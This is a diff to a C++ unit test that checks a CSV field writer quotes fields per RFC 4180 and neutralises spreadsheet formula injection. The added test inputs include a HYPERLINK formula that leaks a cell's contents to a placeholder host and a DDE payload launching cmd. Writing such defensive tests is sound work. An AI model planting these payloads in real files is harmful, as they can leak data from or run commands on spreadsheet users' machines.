@@ -190,13 +190,26 @@ TEST(SignalCsv, TimesAreLocalIso8601WithOffsetAndMilliseconds)
     }
 }
 
-TEST(SignalCsv, FieldsAreQuotedAsRfc4180Asks)
+TEST(SignalCsv, FieldsAreQuotedAsRfc4180AsksAndNeverStartAFormula)
 {
     const std::pair<const char*, const char*> cases[] = {
-        {"BLUE COAST FM", "BLUE COAST FM"},     {"", ""},
-        {"Say \"Hi\"", "\"Say \"\"Hi\"\"\""},   {"a,b", "\"a,b\""},
-        {"line\r\nbreak", "\"line\r\nbreak\""}, {" padded ", "\" padded \""},
+        {"BLUE COAST FM", "BLUE COAST FM"},
+        {"", ""},
+        {"Say \"Hi\"", "\"Say \"\"Hi\"\"\""},
+        {"a,b", "\"a,b\""},
+        {"line\r\nbreak", "\"line\r\nbreak\""},
+        {" padded ", "\" padded \""},
         {"Caf\xc3\xa9", "Caf\xc3\xa9"},
+        // What a spreadsheet would run as a formula gets a quote ahead of it, inside the field.
+        {"=HYPERLINK(\"http://example.invalid/\"&A1)", "\"'=HYPERLINK(\"\"http://example.invalid/\"\"&A1)\""},
+        {"+cmd|' /C calc'!A0", "'+cmd|' /C calc'!A0"},
+        {"-2+3", "'-2+3"},
+        {"@SUM(1+1)", "'@SUM(1+1)"},
+        {"\tTabbed", "'\tTabbed"},
+        {"\rCR", "\"'\rCR\""},
+        {"a=b", "a=b"},
+        // Bytes that are no UTF-8 are read as Windows-1252: the file stays UTF-8.
+        {"Caf\xe9", "Caf\xc3\xa9"},
     };
     for (const auto& [text, field] : cases) EXPECT_EQ(CsvField(text), field) << text;
 
